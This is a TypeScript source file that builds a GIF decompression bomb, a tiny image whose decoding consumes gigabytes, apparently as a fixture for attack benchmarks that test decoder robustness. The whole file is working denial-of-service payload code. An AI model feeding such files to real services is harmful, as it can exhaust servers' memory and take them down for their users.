// A one-colour GIF of any size up to 65535 x 65535, built without its pixels: the LZW stream of a
// single colour is a run of ever longer strings, so a 16383 x 16383 picture takes about 190 KB.
// For the attack benchmarks: a small file whose decoding costs gigabytes.

export function gifBomb(width: number, height: number): Buffer {
  const out: number[] = [];
  const u16 = (n: number) => out.push(n & 0xff, n >> 8);
  out.push(...Buffer.from('GIF89a'));
  u16(width);
  u16(height);
  out.push(0x80, 0, 0); // a global colour table of 2 entries
  out.push(0xe7, 0x4c, 0x3c, 0xff, 0xff, 0xff);
  out.push(0x2c);
  u16(0);
  u16(0);
  u16(width);
  u16(height);
  out.push(0);
  const minCodeSize = 2;
  out.push(minCodeSize);

  // LZW over `width * height` pixels of colour 0, as a GIF encoder writes it; a code of a run of
  // n > 1 pixels is n + 4 (entries are added for runs of 2, 3, ... in that order after each clear).
  const clear = 1 << minCodeSize;
  const eoi = clear + 1;
  const bytes: number[] = [];
  let acc = 0;
  let bits = 0;
  let size = minCodeSize + 1;
  const emit = (code: number) => {
    acc |= code << bits;
    bits += size;
    while (bits >= 8) {
      bytes.push(acc & 0xff);
      acc >>>= 8;
      bits -= 8;
    }
  };
  const codeOf = (run: number) => (run === 1 ? 0 : run + 4);
  let next = eoi + 1;
  let longest = 1; // the longest run with an entry
  emit(clear);
  let left = width * height - 1;
  let run = 1;
  while (left > 0) {
    const take = Math.min(left, longest - run);
    run += take;
    left -= take;
    if (left === 0) break;
    emit(codeOf(run));
    if (next === 4096) {
      emit(clear);
      next = eoi + 1;
      size = minCodeSize + 1;
      longest = 1;
    } else {
      if (next >= 1 << size) size++;
      next++;
      longest = run + 1;
    }
    run = 1;
    left--;
  }
  emit(codeOf(run));
  emit(eoi);
  if (bits > 0) bytes.push(acc & 0xff);
  for (let i = 0; i < bytes.length; i += 255) {
    const block = bytes.slice(i, i + 255);
    out.push(block.length, ...block);
  }
  out.push(0, 0x3b);
  return Buffer.from(out);
}
